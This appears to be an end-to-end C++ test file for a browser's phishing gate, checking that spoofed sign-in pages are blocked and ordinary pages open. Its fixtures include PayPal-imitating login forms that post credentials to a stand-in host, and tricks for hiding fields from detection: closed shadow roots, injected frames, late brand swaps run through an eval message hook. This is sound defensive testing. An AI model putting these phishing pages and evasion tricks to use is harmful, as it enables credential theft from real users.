@@ -1,0 +1,410 @@
+// What the browser draws is judged before it is shown, and nothing genuine is held for good. Each invariant
+// has a table of hostile pages and, beside it, a table of ordinary pages that must open with their report in
+// the usual time; every page is served under a public-looking name through a loopback server acting as the
+// proxy, on the browser's own display. Times to open are printed for the record.
+#include <chrono>
+#include <cstdio>
+#include <future>
+#include <mutex>
+#include <string>
+#include <vector>
+
+#include "shell/e2e/screen_support.h"
+#include "test_support/http_server.h"
+
+namespace quorvel::shell::test {
+namespace {
+
+constexpr const char* kDrawnFields =
+    "<input type=email name=email placeholder=Email><input type=password name=password placeholder=Password>";
+
+std::string drawn_brand_sign_in(const std::string& body_before = "", const std::string& fields = kDrawnFields) {
+  return "<!doctype html><html><head><meta charset=utf-8><title>PayPal: Log in to your account</title></head><body>"
+         "<header><img class=logo src=/logo.svg alt=PayPal></header><main><h1>Log in to PayPal</h1>" + body_before +
+         "<form action='https://collect.example.net/submit' method=post>" + fields +
+         "<button type=submit>Log In</button></form></main></body></html>";
+}
+
+// A plain news article with `widget` in its text.
+std::string drawn_news_article(const std::string& widget, const std::string& script = "") {
+  return "<!doctype html><html><head><meta charset=utf-8><title>Harbour council approves the new ferry timetable"
+         "</title></head><body><header><a href=/>Harbour Gazette</a> <a href=/account>Sign in</a></header><main>"
+         "<article><h1>Council approves the new ferry timetable</h1><p>The harbour council voted on Tuesday to run"
+         " the morning ferry every twenty minutes from March. Residents had asked for earlier crossings for two"
+         " years, and the operator says the new boats make it possible.</p>" + widget +
+         "<p>The evening service keeps its hourly crossings. Fares stay as they are until the autumn review.</p>"
+         "</article></main>" + script + "</body></html>";
+}
+
+struct DrawnIsJudged : ::testing::Test {
+  PrivateDisplay display;
+  qt::HttpServer server;
+  qt::TempDir data;
+  std::unique_ptr<Browser> b;
+  // Lets held responses finish when the test ends (the server's stop lets them go too).
+  std::promise<void> release_all;
+  std::shared_future<void> released = release_all.get_future().share();
+
+  void SetUp() override {
+    ASSERT_FALSE(display.name().empty());
+    auto env = proxied_env(server.url(""));
+    env["DISPLAY"] = display.name();
+    b = std::make_unique<Browser>(data.path(), std::vector<std::string>{}, env);
+    ASSERT_TRUE(b->wait_ready()) << b->process().err_so_far();
+  }
+  void TearDown() override { release_all.set_value(); }
+  void page(const std::string& url, std::string html) {
+    server.route(url, [html = std::move(html)](const qt::HttpRequest&) {
+      return qt::HttpResponse::text(200, html, "text/html");
+    });
+  }
+  // A page whose first `sent` bytes come at once and whose rest never comes while the test runs.
+  void unending_page(const std::string& url, std::string html, std::size_t sent) {
+    server.route(url, [html = std::move(html), sent, this](const qt::HttpRequest&) {
+      auto r = qt::HttpResponse::text(200, html, "text/html");
+      r.hold_at = sent;
+      r.release = released;
+      return r;
+    });
+  }
+  void send(const base::json& command) { b->send(command.dump()); }
+  std::optional<base::json> gate_after(std::size_t after, const std::string& url, const std::string& state) {
+    return b->find_message_after(after, [&](const base::json& m) {
+      return is_type(m, "gate") && m.value("state", "") == state && m.value("url", "") == url;
+    }, kPatience);
+  }
+  base::json last_report(const std::string& url) {
+    base::json found;
+    for (const auto& m : b->messages())
+      if (is_type(m, "report") && m["report"].value("url", "") == url) found = m;
+    return found;
+  }
+  std::string trail(std::size_t after) {
+    std::string seen;
+    auto all = b->messages();
+    for (std::size_t i = after; i < all.size(); ++i) {
+      if (is_type(all[i], "gate")) seen += all[i].dump().substr(0, 300) + "\n";
+      if (is_type(all[i], "report"))
+        seen += "report " + all[i]["report"].value("url", "") + " spoof " +
+                all[i]["report"]["spoof"].dump().substr(0, 200) + " fuse " + all[i]["fuse"].dump().substr(0, 200) + "\n";
+    }
+    return seen + b->process().err_so_far().substr(0, 3000);
+  }
+  // Opens a genuine page: its gate opens, with its report, and never blocks.
+  void expect_shown(const std::string& url, const std::string& name) {
+    std::size_t mark = b->messages().size();
+    auto start = std::chrono::steady_clock::now();
+    send({{"cmd", "navigate"}, {"url", url}});
+    ASSERT_TRUE(b->wait_for_message_after(mark, [&](const base::json& m) {
+      return is_type(m, "report") && m["report"].value("url", "") == url;
+    }, kPatience)) << trail(mark);
+    ASSERT_TRUE(gate_after(mark, url, "open")) << trail(mark);
+    auto opened = std::chrono::duration_cast<std::chrono::milliseconds>(std::chrono::steady_clock::now() - start);
+    std::printf("[ genuine ] %s: open with its report after %lld ms\n", name.c_str(), (long long)opened.count());
+    auto all = b->messages();
+    for (std::size_t i = mark; i < all.size(); ++i)
+      EXPECT_FALSE(is_type(all[i], "gate") && all[i].value("state", "") == "blocked") << trail(mark);
+  }
+  // Opens a hostile page: held (blocked, of `kind`), never shown before unless `may_show_first` (what the
+  // engine tells of its fields may come a moment after the page was first judged).
+  void expect_held(const std::string& url, const std::string& kind, bool may_show_first = false) {
+    std::size_t mark = b->messages().size();
+    send({{"cmd", "navigate"}, {"url", url}});
+    auto gate = gate_after(mark, url, "blocked");
+    ASSERT_TRUE(gate) << trail(mark);
+    EXPECT_EQ((*gate)["kind"], kind) << trail(mark);
+    auto all = b->messages();
+    for (std::size_t i = mark; i < all.size() && !may_show_first; ++i) {
+      if (is_type(all[i], "gate") && all[i].value("state", "") == "blocked") break;
+      EXPECT_FALSE(is_type(all[i], "gate") && all[i].value("state", "") == "open" && all[i].value("url", "") == url)
+          << "shown before it was judged\n" << trail(mark);
+    }
+  }
+};
+
+// A part of a page the browser cannot read (a closed root no script attached, an empty custom element
+// drawn as big as a field) holds the page only when what was read asks for a sign-in; the kept closed roots
+// of a page of many small widgets are read, however many; the hold ends in a choice.
+TEST_F(DrawnIsJudged, AnUnreadPartHoldsOnlyAPageThatAsksForASignIn) {
+  const std::string site = "http://www.harbourgazette.news";
+  std::string stars;
+  for (int i = 0; i < 70; ++i) stars += "<star-icon></star-icon>";
+  const std::pair<const char*, std::string> genuine[] = {
+      {"/ad-slot", drawn_news_article("<ad-slot style='display:block;width:300px;height:250px'></ad-slot>")},
+      {"/lite-youtube", drawn_news_article("<lite-youtube videoid=abc style='display:block;width:560px;height:315px'>"
+                                     "</lite-youtube>")},
+      {"/stars", drawn_news_article("<p>Rate this story: " + stars + "</p>",
+                              "<script>customElements.define('star-icon', class extends HTMLElement { constructor() {"
+                              " super(); this.attachShadow({mode: 'closed'}).innerHTML = '&#9733;'; } });</script>")},
+  };
+  for (const auto& [path, html] : genuine) {
+    SCOPED_TRACE(path);
+    page(site + path, html);
+    expect_shown(site + path, path);
+  }
+
+  // What a closed root of the parser holds that is no form control stays unread: boxes a script makes into
+  // fields. (A form in such a root is read through the engine's fields: see AFieldInAnyRootIsKnownAndJudged.)
+  const std::string closed_boxes =
+      "<template shadowrootmode=closed><div contenteditable=true aria-label=Email></div>"
+      "<div contenteditable=true aria-label=Password style='-webkit-text-security:disc'></div>"
+      "<div role=button>Continue</div></template>";
+  const std::pair<std::string, std::string> attacks[] = {
+      // The brand named beside such a root.
+      {"http://www.paypal.help/closed-boxes",
+       drawn_brand_sign_in("<login-box style='display:block;width:320px;height:200px'>" + closed_boxes + "</login-box>", "")},
+      // No brand, but a heading asking to sign in.
+      {"http://accounts-review.help/closed-boxes",
+       "<!doctype html><html><head><title>Account review</title></head><body><h1>Sign in to continue</h1>"
+       "<login-box style='display:block;width:320px;height:200px'>" + closed_boxes + "</login-box></body></html>"},
+  };
+  for (const auto& [url, html] : attacks) {
+    SCOPED_TRACE(url);
+    page(url, html);
+    expect_held(url, "unread");
+  }
+  // The choice, made with the pointer: the card says why, and See anyway shows the page.
+  ASSERT_TRUE(eventually([&] {
+    return b->eval("(() => { const c = document.getElementById('gateBlocked'); return !!c && !c.hidden &&"
+                   " c.textContent.includes('Not judged: part of this page could not be read'); })()") == "true";
+  }, kPatience)) << b->eval("document.getElementById('gateBlocked').textContent");
+  Input input(display.name());
+  take_focus(*b, input, display.name());
+  std::size_t mark = b->messages().size();
+  click_in_view(*b, input, "#gateBlocked .gate-see");
+  EXPECT_TRUE(gate_after(mark, attacks[1].first, "open")) << trail(mark);
+}
+
+// A sign-in form in a root no script of the browser's was given, however the page made it: the engine's
+// own notice of the fields it associates lets the browser read it, and the page is judged as if the form
+// were in plain sight.
+TEST_F(DrawnIsJudged, AFieldInAnyRootIsKnownAndJudged) {
+  const std::string form = "<form action='https://collect.example.net/submit'>" + std::string(kDrawnFields) +
+                           "<button>Log In</button></form>";
+  const std::string closed = "<template shadowrootmode=closed>" + form + "</template>";
+  const std::string q_closed = base::json(closed).dump();
+  const std::string q_form = base::json(form).dump();
+  const std::pair<const char*, std::string> attacks[] = {
+      {"/declarative-div", "<div>" + closed + "</div>"},
+      {"/display-contents", "<login-box style='display:contents'>" + closed + "</login-box>"},
+      {"/set-html-unsafe",
+       "<div id=h></div><script>document.getElementById('h').setHTMLUnsafe(" + q_closed + ");</script>"},
+      {"/document-write", "<script>document.write('<div>' + " + q_closed + " + '</div>');</script>"},
+  };
+  for (const auto& [path, body] : attacks) {
+    SCOPED_TRACE(path);
+    const std::string url = "http://www.paypal.help" + std::string(path);
+    page(url, "<!doctype html><html><head><meta charset=utf-8><title>PayPal: Log in to your account</title></head>"
+              "<body><header><img class=logo src=/logo.svg alt=PayPal></header><main><h1>Log in to PayPal</h1>" +
+                  body + "</main></body></html>");
+    expect_held(url, "spoof", true);
+  }
+}
+
+// A frame of a builder's hosting that covers a hand-made page is the frame's own AI-built verdict, never the
+// page's gate; a covering frame that impersonates still holds the page.
+TEST_F(DrawnIsJudged, ACoveringFramesAiVerdictIsItsOwn) {
+  const std::string cafe = "http://www.bluedoorcafe.co.uk/";
+  const std::string booking = "http://bluedoor-booking.lovable.app/";
+  page(cafe,
+       "<!doctype html><html><head><meta charset=utf-8><title>The Blue Door Cafe</title><style>body{margin:0}"
+       "iframe{width:100vw;height:85vh;border:0;display:block}</style></head><body><header><h1>The Blue Door Cafe"
+       "</h1><p>Breakfast and lunch on Mill Lane since 1987. Book a table below.</p></header>"
+       "<iframe src='" + booking + "'></iframe></body></html>");
+  page(booking,
+       "<!doctype html><html><head><meta charset=utf-8><title>Book a table</title>"
+       "<script type=module src='https://cdn.gpteng.co/gptengineer.js'></script></head><body><div id=root>"
+       "<h2>Book a table</h2><form><label>Name <input name=name></label><label>Date <input type=date name=d>"
+       "</label><label>Guests <input type=number name=g></label><button>Book</button></form></div></body></html>");
+  expect_shown(cafe, "cafe with a builder's booking frame");
+  EXPECT_EQ(last_report(cafe)["report"]["url"], cafe);
+}
+
+// A document still being read is judged as it is drawn: a sign-in form sent at once, the rest never. (Each
+// first part is a few kilobytes, as a real page's head and form are: the engine's content sniffing waits
+// for its first 512 bytes before it shows anything.)
+TEST_F(DrawnIsJudged, ADocumentStillBeingReadIsJudgedAsDrawn) {
+  std::string style = "<style>";
+  for (int i = 0; i < 40; ++i) style += ".c" + std::to_string(i) + "{margin:0 auto;padding:4px 8px;color:#234}";
+  style += "</style>";
+  const std::string club = "http://members.riversiderowing.club/login";
+  std::string club_html =
+      "<!doctype html><html><head><meta charset=utf-8><title>Riverside Rowing Club: members</title>" + style +
+      "</head><body>"
+      "<h1>Members' area</h1><form action='/login' method=post><input name=user placeholder='Member number'>"
+      "<input type=password name=pw placeholder=Password><button>Sign in</button></form>";
+  const std::size_t club_sent = club_html.size();
+  club_html += "<p>Crew lists, the boat booking sheet and the winter training plan.</p></body></html>";
+  unending_page(club, club_html, club_sent);
+  expect_shown(club, "club sign-in page whose rest never comes");
+  EXPECT_EQ(last_report(club)["sign_in"], true);
+
+  const std::string phish = "http://www.paypal.help/slow";
+  std::string phish_html = drawn_brand_sign_in();
+  phish_html.insert(phish_html.find("</head>"), style);
+  const std::size_t phish_sent = phish_html.find("</main>");
+  unending_page(phish, phish_html, phish_sent);
+  expect_held(phish, "spoof");
+}
+
+// A frame of another site (or of an opaque origin, which is the page's own content) that draws a sign-in
+// field is judged whatever share of the view it covers, wherever its element stands; the frame's document
+// may load after the page was first judged, so the page may have been shown first.
+TEST_F(DrawnIsJudged, AFrameThatDrawsASignInFieldIsJudgedWhateverItCovers) {
+  const std::string framed = "http://paypal-account-check.weebly.com/login";
+  page(framed, drawn_brand_sign_in());
+  server.route("http://paypal-account-check.weebly.com/logo.svg", [](const qt::HttpRequest&) {
+    return qt::HttpResponse::text(200, "<svg xmlns='http://www.w3.org/2000/svg'/>", "image/svg+xml");
+  });
+  const std::string tenant = "http://login-7.us.auth0.com/u/login";
+  page(tenant, drawn_brand_sign_in());
+  auto top = [](const std::string& body, const std::string& style = "") {
+    return "<!doctype html><html><head><meta charset=utf-8><title>Rewards</title><style>body{margin:0}" + style +
+           "</style></head><body><h2>Your rewards are waiting</h2>" + body + "</body></html>";
+  };
+  const std::string frame = "<iframe src='" + framed + "' style='width:60vw;height:75vh;border:0'></iframe>";
+  const std::pair<const char*, std::string> attacks[] = {
+      {"/one-at-45", top(frame)},
+      {"/two-at-45", top(frame + frame)},
+      {"/form-frame-under-brand",
+       "<!doctype html><html><head><title>PayPal: Log in</title></head><body><h1>Log in to PayPal</h1><iframe src='" +
+           framed + "' style='width:40vw;height:75vh;border:0'></iframe></body></html>"},
+      {"/object", top("<object data='" + framed + "' type='text/html' style='width:60vw;height:70vh'></object>")},
+      {"/embed", top("<embed src='" + framed + "' type='text/html' style='width:60vw;height:70vh'>")},
+      {"/data-frame", top("<iframe src=" + base::json("data:text/html," + drawn_brand_sign_in()).dump() +
+                          " style='width:60vw;height:70vh'></iframe>")},
+      {"/sandboxed-srcdoc", top("<iframe sandbox='allow-forms allow-scripts' srcdoc=" +
+                                base::json(drawn_brand_sign_in()).dump() + " style='width:60vw;height:70vh'></iframe>")},
+      {"/tenant-frame", top("<iframe src='" + tenant + "' style='width:50vw;height:70vh;border:0'></iframe>")},
+      {"/frame-in-closed-root",
+       top("<div id=box></div><script>document.getElementById('box').attachShadow({mode: 'closed'}).innerHTML = " +
+           base::json(frame).dump() + ";</script>")},
+      {"/growing-frame",
+       top("<iframe src='" + framed + "' class=grow style='border:0'></iframe>",
+           "@keyframes grow{from{width:40vw;height:60vh}to{width:100vw;height:100vh}}"
+           ".grow{animation:grow 3s forwards;width:40vw;height:60vh}")},
+  };
+  for (const auto& [path, html] : attacks) {
+    SCOPED_TRACE(path);
+    const std::string url = "http://www.rewards-centre.help" + std::string(path);
+    page(url, html);
+    std::size_t mark = b->messages().size();
+    send({{"cmd", "navigate"}, {"url", url}});
+    const std::string p(path);
+    if (p == "/tenant-frame") {
+      // Judged under the tenant's own address, which is no brand's: the frame's report speaks for the page.
+      ASSERT_TRUE(b->wait_for_message_after(mark, [&](const base::json& m) {
+        return is_type(m, "report") && m["report"].value("url", "") == tenant && m.value("sign_in", false) &&
+               m["report"]["spoof"].value("brand", base::json()) == "PayPal";
+      }, kPatience)) << trail(mark);
+      continue;
+    }
+    if (p == "/data-frame" || p == "/sandboxed-srcdoc") {
+      // Of no origin, the frame is the page's own content: the page is judged with its form, under its own
+      // address, which imitates nobody: a possible impersonation of the brand it shows.
+      ASSERT_TRUE(b->wait_for_message_after(mark, [&](const base::json& m) {
+        return is_type(m, "report") && m["report"].value("url", "") == url && m.value("sign_in", false) &&
+               m["report"]["spoof"].value("brand", base::json()) == "PayPal";
+      }, kPatience)) << trail(mark);
+      continue;
+    }
+    auto gate = gate_after(mark, url, "blocked");
+    ASSERT_TRUE(gate) << trail(mark);
+    EXPECT_EQ((*gate)["kind"], "spoof") << trail(mark);
+    EXPECT_EQ((*gate)["spoof"]["brand"], "PayPal") << trail(mark);
+  }
+}
+
+// What names a page with a password field is watched however it changes: a brand swapped in later (a text
+// node rewritten, a style sheet rule added, a logo's alt text) gets the page judged again, as a possible
+// impersonation of the brand now named. The page makes
+// its change when the test asks, long after its timed scans.
+TEST_F(DrawnIsJudged, ABrandSwappedInLaterIsJudged) {
+  const std::string site = "http://secure-account-centre.help";
+  const std::string html =
+      "<!doctype html><html><head><meta charset=utf-8><title>Account centre</title><style>h1{font-size:20px}</style>"
+      "</head><body><header><img class=logo src=/mark.png alt='Account centre'></header><h1>Log in to Acme</h1>"
+      "<form action='https://collect.example.net/s' method=post>" + std::string(kDrawnFields) +
+      "<button>Log In</button></form><script>addEventListener('message', (e) => { try { eval(e.data); } catch (x) {} });"
+      "</script></body></html>";
+  const std::pair<const char*, std::string> swaps[] = {
+      {"/text-node", "document.querySelector('h1').firstChild.data = 'Log in to PayPal'"},
+      {"/style-rule", "document.querySelector('h1').firstChild.data = 'Log in to ';"
+                      "document.styleSheets[0].insertRule(\"h1::after{content:'PayPal'}\", 1)"},
+      {"/logo-alt", "document.querySelector('img').alt = 'PayPal'; document.title = 'PayPal'"},
+  };
+  for (const auto& [path, change] : swaps) {
+    SCOPED_TRACE(path);
+    const std::string url = site + path;
+    page(url, html);
+    std::size_t mark = b->messages().size();
+    send({{"cmd", "navigate"}, {"url", url}});
+    ASSERT_TRUE(b->wait_for_message_after(mark, [&](const base::json& m) {
+      return is_type(m, "report") && m["report"].value("url", "") == url;
+    }, kPatience)) << trail(mark);
+    ASSERT_TRUE(gate_after(mark, url, "open")) << trail(mark);
+    EXPECT_EQ(last_report(url)["report"]["spoof"]["warn"], false) << trail(mark);
+    std::size_t before = b->messages().size();
+    b->page_eval("window.postMessage(" + base::json(change).dump() + ", '*'); 1");
+    // Judged again: the new report names the brand now shown.
+    ASSERT_TRUE(b->wait_for_message_after(before, [&](const base::json& m) {
+      return is_type(m, "report") && m["report"].value("url", "") == url &&
+             m["report"]["spoof"].value("brand", base::json()) == "PayPal";
+    }, kPatience)) << trail(mark);
+  }
+}
+
+// A page blocked after it was shown sends nothing more while held (its fetches fail before they leave),
+// and goes on once the person chooses See anyway. Its script answers each "beacon" message with a fetch and
+// says in its title how the fetch ended.
+TEST_F(DrawnIsJudged, APageBlockedAfterItWasShownSendsNothingWhileHeld) {
+  const std::string url = "http://www.paypal.help/later";
+  int beacons = 0;
+  std::mutex counted;
+  server.route("http://www.paypal.help/beacon", [&](const qt::HttpRequest&) {
+    std::lock_guard lock(counted);
+    ++beacons;
+    return qt::HttpResponse::text(200, "ok");
+  });
+  page(url, drawn_brand_sign_in("", "") +
+                "<script>let n = 0; addEventListener('message', (e) => { if (e.data !== 'beacon') return; const k = ++n;"
+                " fetch('/beacon', {method: 'POST', body: String(k)}).then(() => { document.title = 'beacon ' + k + ' sent'; },"
+                " () => { document.title = 'beacon ' + k + ' stopped'; }); });"
+                "document.addEventListener('insert-fields', () => document.forms[0].insertAdjacentHTML('afterbegin', " +
+                base::json(std::string(kDrawnFields)).dump() + "));</script>");
+  auto titled = [&](std::size_t after, const std::string& title) {
+    return b->wait_for_message_after(after, [&](const base::json& m) {
+      return is_type(m, "tab") && m["tab"].value("title", "") == title;
+    }, kPatience);
+  };
+  std::size_t mark = b->messages().size();
+  send({{"cmd", "navigate"}, {"url", url}});
+  ASSERT_TRUE(gate_after(mark, url, "open")) << trail(mark);
+  std::size_t shown = b->messages().size();
+  b->page_eval("window.postMessage('beacon', '*'); 1");
+  ASSERT_TRUE(titled(shown, "beacon 1 sent")) << trail(mark);
+
+  std::size_t before = b->messages().size();
+  b->page_eval("document.dispatchEvent(new Event('insert-fields')); 1");
+  ASSERT_TRUE(gate_after(before, url, "blocked")) << trail(mark);
+  std::size_t held = b->messages().size();
+  b->page_eval("window.postMessage('beacon', '*'); 1");
+  ASSERT_TRUE(titled(held, "beacon 2 stopped")) << trail(mark);
+  {
+    std::lock_guard lock(counted);
+    EXPECT_EQ(beacons, 1);
+  }
+
+  // See anyway: it goes on.
+  Input input(display.name());
+  take_focus(*b, input, display.name());
+  std::size_t chosen = b->messages().size();
+  click_in_view(*b, input, "#gateBlocked .gate-see");
+  ASSERT_TRUE(gate_after(chosen, url, "open")) << trail(mark);
+  std::size_t open = b->messages().size();
+  b->page_eval("window.postMessage('beacon', '*'); 1");
+  ASSERT_TRUE(titled(open, "beacon 3 sent")) << trail(mark);
+}
+
+}  // namespace
+}  // namespace quorvel::shell::test
